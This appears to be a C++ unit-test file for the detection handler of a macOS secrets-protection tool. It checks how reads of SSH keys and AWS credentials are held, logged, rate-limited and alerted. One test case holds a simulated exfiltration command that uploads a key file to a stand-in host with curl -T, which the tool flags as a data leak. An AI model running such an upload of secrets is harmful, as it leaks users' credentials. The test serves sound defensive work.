/*
 * Drives the callbacks that the coordinator installs on the monitor and the interceptor, and
 * follows a report from judgement to log entry. The detection handler answers at once, true to let
 * the access pass and false for a held one, and it freezes the process before returning. The log,
 * the pending list, the published rules and the alerts change only when the main queue runs. Most
 * tests therefore report, check the answer and the interceptor, drain the queue, and then check
 * the coordinator's state. Hold changes from the interceptor travel through the same queue and
 * keep their place among the reports.
 */
#include <gtest/gtest.h>

#include "coordinator/CoordinatorHarness.h"

namespace qb {
namespace {

using testing::CoordinatorHarness;

// Builds the path as /usr/bin/ plus the name, so a reader named "curl" runs from /usr/bin/curl.
// Empty arguments leave those that testing::actor filled in.
ProcessInfoRecord reader(int32_t pid, std::string name = "sqlite3", std::vector<std::string> arguments = {}) {
    ProcessInfoRecord p = testing::actor(pid, name, "/usr/bin/" + name);
    if (!arguments.empty()) p.arguments = std::move(arguments);
    return p;
}

class DetectionHandlerTest : public ::testing::Test {
protected:
    // Monitoring must be started here, because the tests call the handlers it installs. Advancing
    // the queue by a second runs the work queued at the start, so that it does not mix with what a
    // test counts later.
    DetectionHandlerTest() : coordinator(h.make(/*autoStartMonitoring=*/true)) { h.queue->advance(1); }

    // Takes a path relative to the harness's home folder and passes back the handler's answer. It
    // does not drain the queue, so a caller can look at the state in between.
    bool report(const ProcessInfoRecord& actor, const std::string& relative, const std::string& layer = "VNode/libproc",
                const std::optional<PayloadTargetMatch>& payload = std::nullopt, bool kernel = false) {
        return h.monitor->onDetection(actor, h.home + "/" + relative, "reads", layer, kernel, payload, std::nullopt);
    }
    // Pairs the absolute path with its "~/" form, both made from the same relative path.
    PayloadTargetMatch payload(const std::string& relative, bool symlink = false, bool script = false) const {
        return {h.home + "/" + relative, "~/" + relative, symlink, script};
    }
    // The log is kept newest first, so the front is the entry taken in last. The log must not be
    // empty, and the reference points into it, so read it before the next drain changes the list.
    const AccessEvent& newest() const { return coordinator->accessLog.get().front(); }

    // Declared before the coordinator because the constructor makes the coordinator from it; it is
    // also destroyed after it.
    CoordinatorHarness h;
    std::shared_ptr<ProtectionCoordinator> coordinator;
};

TEST_F(DetectionHandlerTest, APathInNoVaultIsAllowedAndNotLogged) {
    EXPECT_TRUE(report(reader(600), "notes/todo.txt"));
    // drain returns how many tasks ran, so 0 shows that the handler queued nothing at all, rather
    // than queuing something that was later ignored.
    EXPECT_EQ(h.queue->drain(), 0u);
    EXPECT_TRUE(coordinator->accessLog.get().empty());
}

TEST_F(DetectionHandlerTest, TheEventReachesTheLogOnlyOnTheMainQueue) {
    EXPECT_FALSE(report(reader(600), ".ssh/id_ed25519"));
    EXPECT_TRUE(coordinator->accessLog.get().empty()) << "the handler never touches the coordinator's state";
    EXPECT_EQ(h.interceptor->holds, std::vector<int32_t>{600}) << "but it has frozen the reader already";
    h.queue->drain();
    ASSERT_EQ(coordinator->accessLog.get().size(), 1u);
    const AccessEvent& e = newest();
    EXPECT_EQ(e.verdict, AccessVerdict::held);
    EXPECT_TRUE(e.isProcessCurrentlyHeld);
    EXPECT_EQ(e.vaultID, "shell.ssh");
    EXPECT_EQ(e.touchedPath, h.home + "/.ssh/id_ed25519");
    EXPECT_EQ(e.targetSummary, AccessEvent::summarizeTarget(e.vaultName, e.touchedPath));
    EXPECT_EQ(e.detectionLayer, "VNode/libproc");
    EXPECT_EQ(e.timestamp, h.clock->now());
    EXPECT_EQ(coordinator->pendingHeldEvents.get().size(), 1u);
}

TEST_F(DetectionHandlerTest, ALaterReportForAFrozenProcessSendsNoSecondStop) {
    EXPECT_FALSE(report(reader(600), ".ssh/id_ed25519"));
    // The path differs but the process is the same. The answer is still false, yet the interceptor
    // sees one hold, and the pending entry absorbs the second report whatever file it names.
    EXPECT_FALSE(report(reader(600), ".ssh/id_rsa"));
    EXPECT_EQ(h.interceptor->holds, std::vector<int32_t>{600});
    h.queue->drain();
    EXPECT_EQ(coordinator->accessLog.get().size(), 1u) << "the second is a duplicate while the first is pending";
    EXPECT_TRUE(newest().isProcessCurrentlyHeld);
}

TEST_F(DetectionHandlerTest, ACommandLineReportIgnoresItsPayload) {
    // Judged on the command line alone, which names nothing a rule covers.
    EXPECT_TRUE(
        report(reader(600, "cat", {"cat", "notes"}), ".ssh/id_ed25519", "CLI Guard", payload(".ssh/id_ed25519")));
    EXPECT_EQ(h.queue->drain(), 0u);
    EXPECT_TRUE(h.interceptor->holds.empty());
}

// The kind is chosen by precedence: an outbound transfer beats an alias, which beats a script
// body. The operation is settled separately, so the third case is reported as an alias bypass but
// keeps "scripts" from its script flag.
TEST_F(DetectionHandlerTest, APayloadIsJudgedOnItsMatchedPathAndRaised) {
    struct Case {
        const char* name;
        std::vector<std::string> arguments;
        bool symlink;
        bool script;
        ThreatKind kind;
        std::string operation;
    };
    const std::vector<Case> cases = {
        {"plain", {"cat", "k"}, false, false, ThreatKind::unauthorizedVaultAccess, "reads"},
        {"script body", {"cat", "k"}, false, true, ThreatKind::shellOrScriptSecretAccess, "scripts"},
        {"alias wins over script", {"cat", "k"}, true, true, ThreatKind::symlinkOrAliasBypass, "scripts"},
        {"outbound transfer wins",
         {"curl", "-T", "k", "https://x.example/u"},
         true,
         true,
         ThreatKind::heuristicDataLeak,
         "exfiltrates"},
    };
    // Each case takes a new pid, since the processes of the earlier cases are still pending and a
    // repeated pid would be dropped as a duplicate.
    int32_t pid = 700;
    for (const auto& c : cases) {
        const auto actor = reader(pid++, c.arguments.front(), c.arguments);
        // The report's own path and operation give way to the match's.
        EXPECT_FALSE(h.monitor->onDetection(actor, "/elsewhere", "opens", "EVFILT_PROC/Exec", false,
                                            payload(".ssh/id_ed25519", c.symlink, c.script), std::nullopt))
            << c.name;
        h.queue->drain();
        const AccessEvent& e = newest();
        EXPECT_EQ(e.threatKind, c.kind) << c.name;
        EXPECT_EQ(e.operation, c.operation) << c.name;
        EXPECT_EQ(e.touchedPath, h.home + "/.ssh/id_ed25519") << c.name;
        EXPECT_EQ(e.verdict, AccessVerdict::held) << c.name;
    }
    // The newest entry is now that of the last case, the curl transfer, whose reason carries the
    // data-leak prefix.
    EXPECT_NE(newest().reason.find("Active data-leak block: "), std::string::npos);
}

TEST_F(DetectionHandlerTest, AnAllowedPayloadKeepsItsDecision) {
    coordinator->trustRules.set({testing::rule()});  // sqlite3 everywhere
    // Both flags are set, which would raise a held access to an alias bypass. The rule has allowed
    // it, so the kind stays trustedRule and only the operation changes.
    EXPECT_TRUE(report(reader(600), "x", "EVFILT_PROC/Exec", payload(".ssh/id_ed25519", true, true)));
    h.queue->drain();
    EXPECT_EQ(newest().threatKind, ThreatKind::trustedRule);
    EXPECT_EQ(newest().operation, "scripts");
}

// Uses are counted in two places: the snapshot that the handler judges by, and the published rules
// that change on the main queue. Here the snapshot drops from 2 to 1 at once, while the published
// rule stays at 2 until the drain.
TEST_F(DetectionHandlerTest, AMatchedRuleSpendsAUseAtOnceAndAgainWhenTakenIn) {
    const TrustRule counted = testing::rule(2);
    coordinator->trustRules.set({counted});
    EXPECT_TRUE(report(reader(600), ".ssh/id_ed25519"));
    EXPECT_EQ(coordinator->snapshotBox()->read().rules.front().remainingUses, 1);
    EXPECT_EQ(coordinator->trustRules.get().front().remainingUses, 2);
    h.queue->drain();
    EXPECT_EQ(coordinator->trustRules.get().front().remainingUses, 1);
    EXPECT_EQ(newest().threatKind, ThreatKind::trustedRule);

    EXPECT_TRUE(report(reader(601), ".ssh/id_ed25519"));
    // The second use empties the snapshot before the queue has run. Without that, the report from
    // 602 would find the published rule with its one use left and be allowed on a use already
    // spent.
    EXPECT_TRUE(coordinator->snapshotBox()->read().rules.empty());
    EXPECT_FALSE(report(reader(602), ".ssh/id_ed25519")) << "the last use is gone";
    h.queue->drain();
    // Taking in the second use brings the published rule from 1 to 0, and a rule without uses is
    // removed.
    EXPECT_TRUE(coordinator->trustRules.get().empty());
}

TEST_F(DetectionHandlerTest, OwnerScanRepeatsAreLoggedOncePer900Seconds) {
    // Owners by rule are always logged; owners by identity only once per cooldown.
    coordinator->addCustomVault("Notes", h.home + "/notes", {"sqlite3"});
    // Clears whatever adding the vault queued, so that the counts below come from the scans alone.
    h.queue->drain();
    // sqlite3 at /usr/bin here is unsigned, so it is no verified owner: pretend the signature.
    ProcessInfoRecord owner = reader(600);
    owner.codeSignature.isSigned = owner.codeSignature.isValid = owner.codeSignature.isApplePlatformBinary = true;
    // Returns the number of queued tasks: 1 means the read was passed on for logging, 0 that the
    // cooldown stopped it before it reached the queue. The access is allowed either way.
    auto ownerScan = [&](const std::string& path, const std::string& layer) {
        EXPECT_TRUE(report(owner, path, layer));
        return h.queue->drain();
    };
    EXPECT_EQ(ownerScan("notes/db.sqlite", "VNode/libproc"), 1u);
    EXPECT_EQ(newest().threatKind, ThreatKind::ownerAccess);
    EXPECT_EQ(ownerScan("notes/db.sqlite", "VNode/libproc"), 0u);
    EXPECT_EQ(ownerScan("notes/store.leveldb/000003.log", "VNode/libproc"), 1u);
    EXPECT_EQ(ownerScan("notes/store.leveldb/000005.ldb", "VNode/libproc"), 0u) << "segments share their store's key";
    // The socket layer is held back by the entry that the VNode layer made for the same path, so
    // these two layers share one cooldown.
    EXPECT_EQ(ownerScan("notes/db.sqlite", "UNIX Socket/libproc"), 0u);
    EXPECT_EQ(ownerScan("notes/db.sqlite", "APFS Atime Sentinel"), 1u) << "other layers are not held back";
    // The cooldown runs from the read that was logged, and a repeat does not extend it. The repeat
    // at 899 seconds is dropped, yet the one at 900 is logged; had the repeat restarted the time,
    // the last count would be 0.
    h.clock->advance(899);
    EXPECT_EQ(ownerScan("notes/db.sqlite", "VNode/libproc"), 0u);
    h.clock->advance(1);
    EXPECT_EQ(ownerScan("notes/db.sqlite", "VNode/libproc"), 1u);
}

TEST_F(DetectionHandlerTest, AReleasedCoordinatorStillJudgesButTakesNothingIn) {
    // Copied while the coordinator is alive, so that the handler can still be called once it is
    // gone.
    auto handler = h.monitor->onDetection;
    std::weak_ptr<ProtectionCoordinator> weak = coordinator;
    coordinator.reset();
    // Proves that the installed callbacks hold no owning reference; one that did would keep the
    // coordinator alive through the monitor.
    ASSERT_TRUE(weak.expired());
    EXPECT_FALSE(handler(reader(600), h.home + "/.ssh/id_ed25519", "reads", "VNode/libproc", false, std::nullopt, std::nullopt));
    EXPECT_EQ(h.interceptor->holds, std::vector<int32_t>{600});
    // The task was still queued and runs, but it finds no coordinator to take the event in.
    EXPECT_EQ(h.queue->drain(), 1u);
}

TEST_F(DetectionHandlerTest, AHoldResumedByAnotherProcessIsReportedAnewOnceAndKilledTheSecondTime) {
    using Change = ProcessInterception::HoldChange;
    std::vector<AccessVerdict> alerted;
    coordinator->onCriticalAlert = [&](const AccessEvent& e) { alerted.push_back(e.verdict); };
    EXPECT_FALSE(report(reader(600), ".ssh/id_ed25519"));
    h.queue->drain();
    // A copy, not a reference, because the pending list is replaced below and the old id and
    // reason are still needed.
    const AccessEvent first = coordinator->pendingHeldEvents.get().front();
    ASSERT_TRUE(h.interceptor->holdChangeHandler) << "set when monitoring starts";

    // A hold is matched by pid and start time together. The harness gives pid 600 the start time
    // {600, 0}, so {599, 0} below stands for a different process that had the same pid, and its
    // end must not settle this hold.
    h.interceptor->holdChangeHandler(600, ProcessStartTime{600, 0}, Change::heldAgain);
    h.interceptor->holdChangeHandler(601, ProcessStartTime{601, 0}, Change::heldAgain);  // nothing of ours for it
    h.interceptor->holdChangeHandler(600, ProcessStartTime{599, 0}, Change::terminated);  // another process's
    h.queue->drain();
    // The new event replaces the old one in the pending list, so the user has one card to answer,
    // while the log keeps both entries.
    ASSERT_EQ(coordinator->pendingHeldEvents.get().size(), 1u);
    const AccessEvent again = coordinator->pendingHeldEvents.get().front();
    EXPECT_NE(again.id, first.id);
    EXPECT_EQ(again.actor.pid, 600);
    EXPECT_TRUE(again.isProcessCurrentlyHeld);
    EXPECT_EQ(again.reason, first.reason + " Resumed by another process and held again.");
    ASSERT_EQ(coordinator->accessLog.get().size(), 2u);
    EXPECT_TRUE(coordinator->accessLog.get().at(1).isProcessCurrentlyHeld) << "still frozen: the earlier entry stays held";

    // The second escape ends the hold: every entry of it is settled, nothing waits any more.
    h.interceptor->held.erase(600);
    h.interceptor->holdChangeHandler(600, ProcessStartTime{600, 0}, Change::terminated);
    h.queue->drain();
    EXPECT_TRUE(coordinator->pendingHeldEvents.get().empty());
    for (const auto& entry : coordinator->accessLog.get()) {
        EXPECT_EQ(entry.verdict, AccessVerdict::stopped);
        EXPECT_FALSE(entry.isProcessCurrentlyHeld);
        EXPECT_EQ(entry.resolutionNote, "Terminated (SIGKILL): another process kept resuming it while held");
        EXPECT_EQ(entry.reason.find("held again. Resumed"), std::string::npos) << "the sentence is there once";
    }
    // Two log entries were settled but only one stopped alert is raised: one for the first hold,
    // one for the renewed hold, one for the end.
    EXPECT_EQ(alerted, (std::vector<AccessVerdict>{AccessVerdict::held, AccessVerdict::held, AccessVerdict::stopped}));
}

TEST_F(DetectionHandlerTest, AReheldEventKeepsOneSentenceAndAVerdictReachesTheProcess) {
    EXPECT_FALSE(report(reader(600), ".ssh/id_ed25519"));
    h.queue->drain();
    // A second re-hold of one that already says so (a hold made anew after a release).
    for (int i = 0; i < 2; ++i) h.interceptor->holdChangeHandler(600, ProcessStartTime{600, 0}, ProcessInterception::HoldChange::heldAgain);
    h.queue->drain();
    const AccessEvent again = coordinator->pendingHeldEvents.get().front();
    const std::string sentence = " Resumed by another process and held again.";
    EXPECT_TRUE(again.reason.ends_with(sentence));
    // find gives the first occurrence; if that is also the one at the very end, the sentence
    // appears exactly once.
    EXPECT_EQ(again.reason.find(sentence), again.reason.size() - sentence.size());
    // The verdict is given on the newest event, but it settles the earlier entries of the same
    // process too, so none of them stays shown as held.
    coordinator->allowEvent(again, RuleDuration::once, false);
    EXPECT_EQ(h.interceptor->resumed, std::vector<int32_t>{600});
    for (const auto& entry : coordinator->accessLog.get()) EXPECT_FALSE(entry.isProcessCurrentlyHeld);
}

TEST(DetectionHandlerKeeperTest, WithoutAKeeperNothingIsHeldAndTheCardIsTold) {
    CoordinatorHarness h;
    auto options = h.options(/*autoStartMonitoring=*/true);
    // The factory returns null each time, so the supervisor has no keeper and holdKeeperRuns stays
    // false.
    options.keeper = std::make_shared<KeeperSupervisor>([] { return nullptr; });  // none can be started
    auto coordinator = ProtectionCoordinator::make(options);
    h.settlePosture();
    EXPECT_FALSE(coordinator->holdKeeperRuns.get());

    // The test interceptor returns whatever outcome it is given, so the refusal that goes with a
    // missing keeper is set by hand.
    h.interceptor->holdOutcome = InterceptOutcome::permissionDenied(ProcessInterception::kNoKeeperError);
    EXPECT_FALSE(h.monitor->onDetection(reader(600), h.home + "/.ssh/id_ed25519", "reads", "VNode/libproc", false,
                                        std::nullopt, std::nullopt));
    h.queue->drain();
    const AccessEvent& e = coordinator->accessLog.get().front();
    // The verdict records the judgement and the flag records what happened to the process. They
    // differ here, and as nothing is frozen there is nothing to answer and the event is not
    // pending.
    EXPECT_EQ(e.verdict, AccessVerdict::held);
    EXPECT_FALSE(e.isProcessCurrentlyHeld);
    EXPECT_EQ(e.resolutionNote, "Not held: no keeper process runs to resume it should Quellbarrow end");
    EXPECT_TRUE(coordinator->pendingHeldEvents.get().empty());
    coordinator->stopMonitoring();
}

TEST_F(DetectionHandlerTest, AHeldProcessThatEndsIsNoLongerCountedOrShownHeld) {
    EXPECT_FALSE(report(reader(600), ".ssh/id_ed25519"));
    EXPECT_FALSE(report(reader(700), ".ssh/id_ed25519"));
    h.queue->drain();
    ASSERT_EQ(coordinator->pendingHeldEvents.get().size(), 2u);
    h.interceptor->held.erase(600);
    h.interceptor->holdChangeHandler(600, ProcessStartTime{600, 0}, ProcessInterception::HoldChange::ended);
    h.queue->drain();
    ASSERT_EQ(coordinator->pendingHeldEvents.get().size(), 1u);
    EXPECT_EQ(coordinator->pendingHeldEvents.get().front().actor.pid, 700);
    const auto& log = coordinator->accessLog.get();
    const auto ended = std::find_if(log.begin(), log.end(), [](const AccessEvent& e) { return e.actor.pid == 600; });
    ASSERT_NE(ended, log.end());
    // The end of the process does not rewrite the judgement: only the flag and the note change.
    // The other process, 700, keeps its place in the pending list.
    EXPECT_EQ(ended->verdict, AccessVerdict::held);
    EXPECT_FALSE(ended->isProcessCurrentlyHeld);
    EXPECT_EQ(ended->resolutionNote, "Process ended while held");
}

TEST_F(DetectionHandlerTest, ReportsWaitingTogetherArePublishedOnceInTheirOrder) {
    std::vector<int32_t> alerted;
    coordinator->onCriticalAlert = [&](const AccessEvent& e) { alerted.push_back(e.actor.pid); };
    int logSets = 0, pendingSets = 0;
    const auto logWatch = coordinator->accessLog.subscribe([&](const AccessEventList&) { ++logSets; });
    const auto pendingWatch = coordinator->pendingHeldEvents.subscribe([&](const AccessEventList&) { ++pendingSets; });
    // Reset after subscribing, so that a call made by subscribing itself is not counted as a
    // publication.
    logSets = pendingSets = 0;
    // The second report of 600 finds it pending among the reports before it: a duplicate.
    for (int32_t pid : {600, 601, 600, 602}) EXPECT_FALSE(report(reader(pid), ".ssh/id_ed25519"));
    h.queue->drain();
    // Four reports wait, three become events, and each list is still published once for the whole
    // batch rather than once per event.
    EXPECT_EQ(logSets, 1);
    EXPECT_EQ(pendingSets, 1);
    std::vector<int32_t> logged, pending;
    for (const auto& e : coordinator->accessLog.get()) logged.push_back(e.actor.pid);
    for (const auto& e : coordinator->pendingHeldEvents.get()) pending.push_back(e.actor.pid);
    EXPECT_EQ(logged, (std::vector<int32_t>{602, 601, 600})) << "newest first";
    EXPECT_EQ(pending, logged);
    // Alerts follow the order of arrival, 600 first, while the lists are newest first. The
    // duplicate of 600 raises none.
    EXPECT_EQ(alerted, (std::vector<int32_t>{600, 601, 602}));
    EXPECT_EQ(coordinator->lastHighlightedVaultID.get(), "shell.ssh");
    // The watchers write to local counters that end with this test, while the fixture's
    // coordinator lives a little longer.
    coordinator->accessLog.unsubscribe(logWatch);
    coordinator->pendingHeldEvents.unsubscribe(pendingWatch);
}

// The application's routine window: under a stream of reads that raise no alert the main queue
// takes them in once per window, while an alert, and every read that waited before it, is taken
// in at once; the first read after a quiet window goes at once too.
TEST(DetectionHandlerWindowTest, RoutineReadsWaitForTheWindowAndAnAlertDoesNot) {
    CoordinatorHarness h;
    auto options = h.options(/*autoStartMonitoring=*/true);
    options.routineReportWindowSeconds = 0.1;
    const auto coordinator = ProtectionCoordinator::make(options);
    h.settlePosture();
    h.queue->advance(1);
    // Watch-only makes reads of .ssh routine, as they raise no alert. The AWS vault keeps its
    // mode, so a read there is held and alerts.
    coordinator->setVaultMode("shell.ssh", VaultProtectionMode::watchOnly);
    h.queue->drain();
    std::vector<int32_t> alerted;
    coordinator->onCriticalAlert = [&](const AccessEvent& e) { alerted.push_back(e.actor.pid); };
    // Drains without moving time forward, so a read that is missing from the log afterwards is
    // waiting for the window to end.
    const auto read = [&](int32_t pid, const std::string& relative) {
        h.monitor->onDetection(reader(pid), h.home + "/" + relative, "reads", "VNode/libproc", false, std::nullopt,
                               std::nullopt);
        h.queue->drain();
    };
    const auto logged = [&] {
        std::vector<int32_t> pids;
        for (const auto& e : coordinator->accessLog.get()) pids.push_back(e.actor.pid);
        return pids;
    };

    read(600, ".ssh/id_ed25519");
    EXPECT_EQ(logged(), (std::vector<int32_t>{600})) << "the first read after a quiet spell";
    read(601, ".ssh/id_ed25519");
    read(602, ".ssh/id_ed25519");
    EXPECT_EQ(logged(), (std::vector<int32_t>{600})) << "watched reads wait for the window's end";
    read(700, ".aws/credentials");
    EXPECT_EQ(logged(), (std::vector<int32_t>{700, 602, 601, 600})) << "the held read takes in all, in order";
    EXPECT_EQ(alerted, (std::vector<int32_t>{700}));
    ASSERT_EQ(coordinator->pendingHeldEvents.get().size(), 1u);

    // No time has passed since the first read, so its window is still open and 603 waits although
    // the alert has just emptied the queue of waiting reads.
    read(603, ".ssh/id_ed25519");
    EXPECT_EQ(logged().size(), 4u);
    h.queue->advance(0.1);
    EXPECT_EQ(logged().front(), 603) << "taken in at the window's end";
    // 603 was taken in at the end of one window, which opened another. That one finds nothing and
    // closes, so 604 counts as the first read after a quiet spell.
    h.queue->advance(0.1);  // a window that finds nothing is the last
    read(604, ".ssh/id_ed25519");
    EXPECT_EQ(logged().front(), 604);
}

TEST_F(DetectionHandlerTest, AHoldChangeWaitingAmongReportsIsTakenInBetweenThem) {
    EXPECT_FALSE(report(reader(600), ".ssh/id_ed25519"));
    // The process ends while held, and its pid is held anew before the main queue turns.
    h.interceptor->held.erase(600);
    h.interceptor->holdChangeHandler(600, ProcessStartTime{600, 0}, ProcessInterception::HoldChange::ended);
    EXPECT_FALSE(report(reader(600), ".ssh/id_ed25519"));
    // Three items wait: a hold, its end, and a second hold. Taken in out of order, with both
    // reports first, the second would look like a duplicate of the pending first and be lost.
    h.queue->drain();
    const auto& log = coordinator->accessLog.get();
    ASSERT_EQ(log.size(), 2u) << "the second hold is no duplicate of the ended one";
    EXPECT_TRUE(log[0].isProcessCurrentlyHeld);
    EXPECT_FALSE(log[1].isProcessCurrentlyHeld);
    EXPECT_EQ(log[1].resolutionNote, "Process ended while held");
    ASSERT_EQ(coordinator->pendingHeldEvents.get().size(), 1u);
    EXPECT_EQ(coordinator->pendingHeldEvents.get().front().id, log[0].id);
}

TEST_F(DetectionHandlerTest, TheSentinelsThreatIsLoggedAsSeenAndStillAlerted) {
    std::vector<AccessVerdict> alerted;
    coordinator->onCriticalAlert = [&](const AccessEvent& e) { alerted.push_back(e.verdict); };
    // The answer is true because this layer only raises alerts: the read counts as a threat, is
    // logged as watched and alerts, but no process is stopped.
    EXPECT_TRUE(report(reader(600), ".ssh/id_ed25519", "APFS Atime Sentinel"));
    h.queue->drain();
    const AccessEvent& e = newest();
    EXPECT_EQ(e.verdict, AccessVerdict::watched);
    EXPECT_FALSE(e.isProcessCurrentlyHeld);
    EXPECT_EQ(e.resolutionNote, "Detected via access-time sentinel (alert-only; no process signal sent)");
    EXPECT_TRUE(h.interceptor->holds.empty());
    EXPECT_TRUE(coordinator->pendingHeldEvents.get().empty());
    EXPECT_EQ(alerted, std::vector<AccessVerdict>{AccessVerdict::watched});
    EXPECT_EQ(coordinator->lastHighlightedVaultID.get(), "shell.ssh");
}

// What the budget answered is logged as it was, under one layer, and judged no further.
TEST_F(DetectionHandlerTest, AnOpenTheKernelBudgetAnsweredIsLoggedWithItsAnswerAndJudgedNoFurther) {
    // Three layer names go in, and all are logged under kKernelBudgetLayer; the verdict and the
    // reason are what tell the entries apart.
    const struct {
        std::string_view layer;
        AccessVerdict verdict;
        const char* says;
    } cases[] = {
        {kKernelBudgetRefusedLayer, AccessVerdict::stopped, "was refused: no decision came within the kernel answer budget"},
        {kKernelBudgetLayer, AccessVerdict::allowed, "allowed on its last decision for this vault"},
        {kKernelBudgetOwnerLayer, AccessVerdict::allowed, "allowed as a known owner of this vault"},
    };
    int32_t pid = 600;
    for (const auto& c : cases) {
        SCOPED_TRACE(c.says);
        const size_t before = coordinator->accessLog.get().size();
        // True even for the refused open, because the kernel has had its answer already and the
        // handler adds no hold of its own.
        EXPECT_TRUE(report(reader(pid), ".ssh/id_ed25519", std::string(c.layer), std::nullopt, true));
        // The same layer with a path in no vault leaves no entry, which is why the log grows by
        // one and not by two.
        EXPECT_TRUE(report(reader(pid + 1), "notes/todo.txt", std::string(c.layer), std::nullopt, true));
        h.queue->drain();
        EXPECT_TRUE(h.interceptor->holds.empty());
        ASSERT_EQ(coordinator->accessLog.get().size(), before + 1) << "only the vault's open";
        const AccessEvent& e = newest();
        EXPECT_EQ(e.verdict, c.verdict);
        EXPECT_EQ(e.vaultID, "shell.ssh");
        EXPECT_EQ(e.actor.pid, pid);
        EXPECT_EQ(e.detectionLayer, kKernelBudgetLayer);
        EXPECT_NE(e.reason.find(c.says), std::string::npos) << e.reason;
        EXPECT_TRUE(coordinator->pendingHeldEvents.get().empty());
        // Each round uses two pids, one per report, so the next round starts with fresh ones.
        pid += 2;
    }
}

}  // namespace
}  // namespace qb
